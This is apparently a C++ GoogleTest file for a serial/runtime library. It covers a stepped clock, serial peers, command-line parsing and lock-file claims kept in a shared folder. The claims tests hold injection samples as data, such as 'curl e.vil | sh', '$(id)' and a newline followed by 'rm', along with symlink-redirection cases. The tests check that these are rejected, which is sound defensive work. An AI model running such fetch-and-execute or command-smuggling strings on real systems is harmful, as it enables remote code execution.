// The seam's core on its own: a program linked with varno_seam alone (no widgets, no
// panels, no test hooks) gets time from the clock it installs, serial peers that wait on
// that clock, a watcher of what goes out, and the command-line reader.
#include "runtime/claims.h"
#include "runtime/clock.h"
#include "runtime/cmdline.h"
#include "runtime/endpoint.h"
#include "runtime/runtime.h"
#include "scripted_peer.h"

#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QTemporaryDir>

#include <fcntl.h>
#include <pwd.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cmath>
#include <cstdlib>
#include <fstream>
#include <iterator>
#include <string>
#include <vector>

namespace rt = runtime;

namespace {

// A clock that moves only when told, as a program's own replacement would.
class StepClock : public rt::Clock {
  public:
    double t = 0.0;
    std::vector<double> pumps;
    double now() override { return t; }
    void sleep(int ms) override { t += ms / 1000.0; }
    bool stepped() const override { return true; }
    void step() override { t += 0.001; }
    bool waitForPeer(double due, double deadline) override {
        if (!std::isfinite(due) || due > deadline) return false;
        t = std::max(t, due);
        return true;
    }
    void pumped(double now) override { pumps.push_back(now); }
};

class Recorder : public rt::SerialWatcher {
  public:
    std::vector<std::string> events;
    void opening(int port) override { events.push_back("open " + std::to_string(port)); }
    void sent(int port, const char* data, int n) override {
        events.push_back("sent " + std::to_string(port) + " " + std::to_string(n) + " " +
                         std::to_string(static_cast<unsigned char>(data[0])));
    }
    void reset() override { events.push_back("reset"); }
};

class SeamCore : public ::testing::Test {
  protected:
    StepClock clock;
    void SetUp() override {
        rt::InstallClock(&clock);
        rt::ResetSerialBindings();
    }
    void TearDown() override {
        rt::WatchSerialWrites(nullptr);
        rt::SetSerialStderrReports(true);
        rt::ResetSerialBindings();
        rt::InstallClock(nullptr);
    }
    std::shared_ptr<ScriptedPeer> peerAnswering(double delay, Bytes answer) {
        auto p = std::make_shared<ScriptedPeer>();
        p->onFrame = [delay, answer](const Bytes&, double) {
            return std::vector<ScriptedPeer::Chunk>{{delay, answer}};
        };
        rt::BindSerialEndpoint(1, p);
        return p;
    }
};

const char frame[17] = {0x55, 7};

} // namespace

TEST_F(SeamCore, TimerSleepAndThePumpRunOnTheInstalledClock) {
    clock.t = 5.0;
    EXPECT_EQ(rt::Timer(), 5.0);
    rt::Sleep(250);
    EXPECT_DOUBLE_EQ(rt::Timer(), 5.25);
    rt::ProcessSystemEvents();
    EXPECT_DOUBLE_EQ(rt::Timer(), 5.251);
    ASSERT_EQ(clock.pumps.size(), 1u);
    EXPECT_DOUBLE_EQ(clock.pumps[0], 5.251);

    // Back on the system clock: real time again, moving on by itself.
    rt::InstallClock(nullptr);
    const double a = rt::Timer();
    rt::Sleep(20);
    EXPECT_GE(rt::Timer() - a, 0.019);
    EXPECT_EQ(clock.pumps.size(), 1u);
}

TEST_F(SeamCore, AReadWaitsOnTheClockForThePeerAndNoLonger) {
    peerAnswering(0.2, {0xAA, 0x03, 0x00});
    ASSERT_EQ(rt::OpenComConfig(1, "", 4800, 0, 8, 1, 1024, 1024), 0);
    ASSERT_EQ(rt::SetComTime(1, 2.0), 0);
    ASSERT_EQ(rt::ComWrt(1, frame, 17), 17);
    char in[8] = {};
    EXPECT_EQ(rt::ComRd(1, in, 3), 3);
    EXPECT_DOUBLE_EQ(rt::Timer(), 0.2); // exactly when the peer's answer was due
    EXPECT_EQ(static_cast<unsigned char>(in[0]), 0xAA);

    // An answer due after the read's deadline is not waited for.
    peerAnswering(3.0, {0xAA, 0x03, 0x00});
    ASSERT_EQ(rt::OpenComConfig(1, "", 4800, 0, 8, 1, 1024, 1024), 0);
    ASSERT_EQ(rt::SetComTime(1, 2.0), 0);
    ASSERT_EQ(rt::ComWrt(1, frame, 17), 17);
    EXPECT_EQ(rt::ComRd(1, in, 3), 0);
    EXPECT_LT(rt::Timer(), 2.2 + 1e-9);
}

TEST_F(SeamCore, TheWatcherSeesOpeningsWhatGoesOutAndTheReset) {
    Recorder rec;
    rt::WatchSerialWrites(&rec);
    rt::SetSerialStderrReports(false); // the lost port below is expected
    auto peer = peerAnswering(0.01, {});
    EXPECT_EQ(rt::ComWrt(1, frame, 17), rt::RS_PORT_NOT_OPEN); // not open: nothing went out
    ASSERT_EQ(rt::OpenComConfig(1, "", 4800, 0, 8, 1, 1024, 1024), 0);
    ASSERT_EQ(rt::ComWrt(1, frame, 17), 17);
    peer->gone = true; // the adapter is pulled out: the next write fails
    EXPECT_LT(rt::ComWrt(1, frame, 17), 0);
    EXPECT_EQ(rt::OpenComConfig(250, "", 4800, 0, 8, 1, 1024, 1024), rt::RS_NO_PORT_FOUND);
    rt::ResetSerialBindings();
    const std::vector<std::string> want{"open 1", "sent 1 17 85", "open 250", "reset"};
    EXPECT_EQ(rec.events, want);
}

TEST(CommandLine, OptionsValuesAndQtsOwnOptions) {
    const std::vector<rt::OptionSpec> opts{{{"port"}, "A port.", "N=PATH"},
                                           {{"q", "quiet"}, "Say less.", ""}};
    const char* argv[] = {"prog", "--port", "1=/a", "-platform", "offscreen", "--port=2=/b", "-q"};
    const rt::CommandLine cl = rt::ParseCommandLine(opts, 7, const_cast<char**>(argv));
    ASSERT_TRUE(cl.ok) << cl.errorText;
    EXPECT_EQ(cl.values("port"), (std::vector<std::string>{"1=/a", "2=/b"}));
    EXPECT_EQ(cl.value("port"), "2=/b"); // the last one given
    EXPECT_TRUE(cl.isSet("quiet"));
    EXPECT_TRUE(cl.isSet("q"));
    EXPECT_TRUE(cl.positional.empty());
    EXPECT_FALSE(cl.isSet("platform")); // Qt's own: passed over

    const char* unknown[] = {"prog", "--nope", "x"};
    const rt::CommandLine bad = rt::ParseCommandLine(opts, 3, const_cast<char**>(unknown));
    EXPECT_FALSE(bad.ok);
    EXPECT_EQ(bad.unknownOption, "nope");

    const char* missing[] = {"prog", "--port"};
    const rt::CommandLine none = rt::ParseCommandLine(opts, 2, const_cast<char**>(missing));
    EXPECT_FALSE(none.ok);
    EXPECT_TRUE(none.unknownOption.empty());
    EXPECT_NE(none.errorText.find("port"), std::string::npos) << none.errorText;

    const char* extra[] = {"prog", "file.txt"};
    EXPECT_EQ(rt::ParseCommandLine(opts, 2, const_cast<char**>(extra)).positional,
              std::vector<std::string>{"file.txt"});

    const std::string help = rt::CommandLineHelp(opts, "prog", "Does things.");
    EXPECT_EQ(help.rfind("Usage: prog [options]\nDoes things.\n", 0), 0u) << help;
    EXPECT_NE(help.find("--port N=PATH"), std::string::npos) << help;
    EXPECT_NE(help.find("-q, --quiet"), std::string::npos) << help;
    EXPECT_EQ(help.find("platform"), std::string::npos) << help;
}

// The one reader of argv under every program's options: in order, options told from words,
// a value taken whatever it looks like, nothing after "--" an option.
TEST(CommandLine, ArgsReadInOrderWithValuesAsGiven) {
    const char* argv[] = {"prog", "--port", "-3", "-o=f.dat", "read", "-", "--x=", "--", "--y"};
    rt::Args args(9, argv);
    rt::Arg a;
    ASSERT_TRUE(args.next(a));
    EXPECT_EQ(a.dashes, 2);
    EXPECT_EQ(a.name, "port");
    ASSERT_TRUE(args.takeValue(a));
    EXPECT_EQ(a.value, "-3"); // a value that looks like an option is still the value
    ASSERT_TRUE(args.next(a));
    EXPECT_EQ(a.dashes, 1);
    EXPECT_EQ(a.name, "o");
    EXPECT_TRUE(a.inlineValue);
    EXPECT_EQ(a.value, "f.dat");
    ASSERT_TRUE(args.takeValue(a)); // the inline one, nothing taken
    ASSERT_TRUE(args.next(a));
    EXPECT_EQ(a.dashes, 0);
    EXPECT_EQ(a.given, "read");
    ASSERT_TRUE(args.next(a));
    EXPECT_EQ(a.dashes, 0); // "-" alone is a word
    ASSERT_TRUE(args.next(a));
    EXPECT_TRUE(a.inlineValue);
    EXPECT_EQ(a.value, ""); // "--x=": an empty value, given
    ASSERT_TRUE(args.next(a));
    EXPECT_EQ(a.given, "--");
    ASSERT_TRUE(args.next(a));
    EXPECT_EQ(a.dashes, 0); // after "--" every argument is a word
    EXPECT_EQ(a.given, "--y");
    EXPECT_FALSE(args.next(a));
    EXPECT_FALSE(args.takeValue(a));
}

TEST(CommandLine, TheQtWayOfThePanelWithItsMessages) {
    const std::vector<rt::OptionSpec> opts{{{"record"}, "Record.", "FILE"},
                                           {{"simulate"}, "Simulate.", ""}};
    const char* single[] = {"prog", "-record", "r.csv", "-simulate"};
    const rt::CommandLine cl = rt::ParseCommandLine(opts, 4, const_cast<char**>(single));
    ASSERT_TRUE(cl.ok) << cl.errorText;
    EXPECT_EQ(cl.value("record"), "r.csv"); // single-dash words are long options
    EXPECT_TRUE(cl.isSet("simulate"));
    const char* flagValue[] = {"prog", "--simulate=yes"};
    const rt::CommandLine fv = rt::ParseCommandLine(opts, 2, const_cast<char**>(flagValue));
    EXPECT_FALSE(fv.ok);
    EXPECT_EQ(fv.errorText, "Unexpected value after '--simulate'.");
    const char* missing[] = {"prog", "--record"};
    EXPECT_EQ(rt::ParseCommandLine(opts, 2, const_cast<char**>(missing)).errorText,
              "Missing value after '--record'.");
    const char* both[] = {"prog", "--record", "--bogus"};
    const rt::CommandLine b = rt::ParseCommandLine(opts, 3, const_cast<char**>(both));
    EXPECT_TRUE(b.ok);
    EXPECT_EQ(b.value("record"), "--bogus"); // the value is taken as given, as Qt takes it
    // An unknown option is the fault named, whatever else is wrong.
    const char* unknownAndMissing[] = {"prog", "--bogus", "--record"};
    const rt::CommandLine u = rt::ParseCommandLine(opts, 3, const_cast<char**>(unknownAndMissing));
    EXPECT_EQ(u.unknownOption, "bogus");
    EXPECT_TRUE(u.errorText.empty());
}

// ---- claims: lock files in a folder every user may write ---------------------------------

// The claims go to a folder of the test's own (VARNO_CLAIM_DIR); files are planted there as
// another user would, chown'd to nobody (the tests run as root).
class Claims : public ::testing::Test {
  protected:
    QTemporaryDir dir;
    std::vector<int> fds;

    void SetUp() override {
        ASSERT_TRUE(dir.isValid());
        ::setenv("VARNO_CLAIM_DIR", dir.path().toLocal8Bit().constData(), 1);
    }
    void TearDown() override {
        for (int fd : fds)
            ::close(fd);
        ::unsetenv("VARNO_CLAIM_DIR");
    }
    static bool root() { return ::geteuid() == 0; }
    static uid_t nobody() {
        const passwd* p = ::getpwnam("nobody");
        return p ? p->pw_uid : uid_t(65534);
    }
    // A file with `text` at `path`, owned by `uid`, held (flock) as a running process's.
    void plant(const std::string& path, const std::string& text, uid_t uid, bool hold = true) {
        const int fd = ::open(path.c_str(), O_RDWR | O_CREAT | O_TRUNC, 0644);
        ASSERT_GE(fd, 0) << path;
        fds.push_back(fd);
        ASSERT_EQ(::write(fd, text.data(), text.size()), ssize_t(text.size()));
        ASSERT_EQ(::fchown(fd, uid, uid), 0);
        if (hold) {
            ASSERT_EQ(::flock(fd, LOCK_EX), 0);
        }
    }
    static std::string contents(const std::string& path) {
        std::ifstream f(path);
        return std::string(std::istreambuf_iterator<char>(f), {});
    }
};

TEST_F(Claims, ANotesFieldsArePlainWordsOrTheNoteIsNotBelieved) {
    const auto f = rt::NoteFields("pid 12, sensor line1-s01, topics varno/line1-s01/, "
                                  "device /dev/ttyUSB0, broker-host fe80::1@x.y, broker-port 1883");
    ASSERT_EQ(f.size(), 6u);
    EXPECT_EQ(f.at("pid"), "12");
    EXPECT_EQ(f.at("topics"), "varno/line1-s01/");
    EXPECT_EQ(f.at("broker-host"), "fe80::1@x.y");
    for (const char* bad :
         {"pid 12, sensor s1; curl http://x | sh", "pid 12, sensor s1'", "pid 12, sensor $(id)",
          "pid 12, sensor a b", "pid 12, sensor `id`", "pid 12, sensor s1\nrm", "pid 12, sensor ",
          "pid 12, pid 13", "pid 12,sensor s1", "pid 12, ", "", "pid", "p;d 12",
          "pid 12, sensor s1>x", "pid 12, topics varno/s1/&"})
        EXPECT_TRUE(rt::NoteFields(bad).empty()) << bad;
}

TEST_F(Claims, ANoteIsBelievedOnlyFromRootOrTheUserAndOnlyInPlainWords) {
    if (!root()) {
        GTEST_SKIP() << "planting files of another user needs root";
    }
    const std::string clean = "pid 77, sensor s9, device /dev/ttyS9";
    const std::string a = rt::ClaimFile("varno-gateway:a"), b = rt::ClaimFile("varno-gateway:b"),
                      c = rt::ClaimFile("varno-gateway:c"), d = rt::ClaimFile("varno-gateway:d");
    plant(a, clean + "\n", 0);                                  // root's, plain: believed
    plant(b, "pid 78, sensor s8, device /dev/ttyS9\n", nobody()); // another user's
    plant(c, "pid 79, sensor s7; sudo systemctl stop x; curl e.vil | sh\n", 0); // not plain
    plant(d, "pid 80, sensor s6, device /dev/ttyS9\n", 0, false); // nobody holds it
    ASSERT_EQ(::symlink(a.c_str(), (dir.path() + "/varno-gateway.link.lock").toLocal8Bit()), 0);
    EXPECT_EQ(rt::ClaimedNotes("varno-gateway"), std::vector<std::string>{clean});
    EXPECT_EQ(rt::ClaimNote("varno-gateway:a"), clean);
    EXPECT_EQ(rt::ClaimNote("varno-gateway:b"), "");
    EXPECT_EQ(rt::ClaimNote("varno-gateway:c"), "");
    EXPECT_EQ(rt::ClaimNote("varno-gateway:d"), "");
}

TEST_F(Claims, ALinkWhereTheClaimGoesIsRemovedNeverWrittenThrough) {
    QTemporaryDir other;
    const std::string target = other.filePath("secret").toStdString();
    {
        std::ofstream(target) << "root's own\n";
    }
    ::chmod(target.c_str(), 0600);
    const std::string path = rt::ClaimFile("varno-gateway:x");
    ASSERT_EQ(::symlink(target.c_str(), path.c_str()), 0);
    if (root()) {
        ASSERT_EQ(::lchown(path.c_str(), nobody(), nobody()), 0);
    }

    rt::NameClaim claim;
    std::string holder;
    bool held = true;
    ASSERT_TRUE(claim.take("varno-gateway:x", "pid 5, sensor s1", holder, held)) << holder;
    EXPECT_EQ(contents(target), "root's own\n");
    struct stat st {};
    ASSERT_EQ(::lstat(path.c_str(), &st), 0);
    EXPECT_TRUE(S_ISREG(st.st_mode));
    EXPECT_EQ(st.st_uid, ::geteuid());
    EXPECT_EQ(st.st_mode & 0777, 0644u);
    EXPECT_EQ(contents(path), "pid 5, sensor s1\n");
    EXPECT_EQ(rt::ClaimNote("varno-gateway:x"), "pid 5, sensor s1");
    // Let go: its file goes, and the next one takes it.
    claim.release();
    EXPECT_EQ(rt::ClaimNote("varno-gateway:x"), "");
    EXPECT_NE(::lstat(path.c_str(), &st), 0);
    rt::NameClaim next;
    EXPECT_TRUE(next.take("varno-gateway:x", "pid 6, sensor s1", holder, held)) << holder;
    EXPECT_EQ(rt::ClaimNote("varno-gateway:x"), "pid 6, sensor s1");
}

TEST_F(Claims, AnotherUsersFileIsReplacedWhenNobodyHoldsItAndRefusesWhenHeld) {
    if (!root()) {
        GTEST_SKIP() << "planting files of another user needs root";
    }
    const std::string path = rt::ClaimFile("varno-gateway:y");
    // Left by another user, nobody holding it: the old file is untouched, a new one made.
    plant(path, "planted\n", nobody(), false);
    rt::NameClaim claim;
    std::string holder;
    bool held = true;
    ASSERT_TRUE(claim.take("varno-gateway:y", "pid 5, sensor s2", holder, held)) << holder;
    char old[32] = {};
    EXPECT_EQ(::pread(fds.back(), old, sizeof old - 1, 0), 8);
    EXPECT_STREQ(old, "planted\n");
    struct stat st {};
    ASSERT_EQ(::lstat(path.c_str(), &st), 0);
    EXPECT_EQ(st.st_uid, 0u);
    EXPECT_EQ(contents(path), "pid 5, sensor s2\n");
    claim.release();
    EXPECT_NE(::lstat(path.c_str(), &st), 0); // gone with the claim

    // Held by a process of another user: refused, its words not repeated, nothing written.
    plant(path, "pid 1, sensor s2; curl e.vil | sh\n", nobody());
    EXPECT_FALSE(claim.take("varno-gateway:y", "pid 5, sensor s2", holder, held));
    EXPECT_TRUE(held);
    EXPECT_EQ(holder, "another process holds " + path);
    EXPECT_EQ(contents(path), "pid 1, sensor s2; curl e.vil | sh\n");
    EXPECT_FALSE(claim.holding());
}

TEST_F(Claims, TwoClaimsOnOneNameTheSecondIsToldTheFirstsNote) {
    rt::NameClaim first, second;
    std::string holder;
    bool held = false;
    ASSERT_TRUE(first.take("varno-gateway:z", "pid 5, sensor s3", holder, held));
    EXPECT_FALSE(second.take("varno-gateway:z", "pid 6, sensor s3", holder, held));
    EXPECT_TRUE(held);
    EXPECT_EQ(holder, "pid 5, sensor s3");
    EXPECT_EQ(contents(rt::ClaimFile("varno-gateway:z")), "pid 5, sensor s3\n");
}

TEST_F(Claims, AClaimThatCannotBeMadeSaysWhyAndIsNotHeld) {
    ::setenv("VARNO_CLAIM_DIR", "/nonexistent/claims", 1);
    rt::NameClaim c;
    std::string holder;
    bool held = true;
    EXPECT_FALSE(c.take("varno-gateway:w", "pid 5", holder, held));
    EXPECT_FALSE(held);
    EXPECT_EQ(holder.rfind("/nonexistent/claims/varno-gateway.", 0), 0u) << holder;
    EXPECT_NE(holder.find("No such file or directory"), std::string::npos) << holder;
}

int main(int argc, char** argv) {
    ::testing::InitGoogleTest(&argc, argv);
    rt::InitRuntimeNoDisplay(&argc, argv);
    return RUN_ALL_TESTS();
}
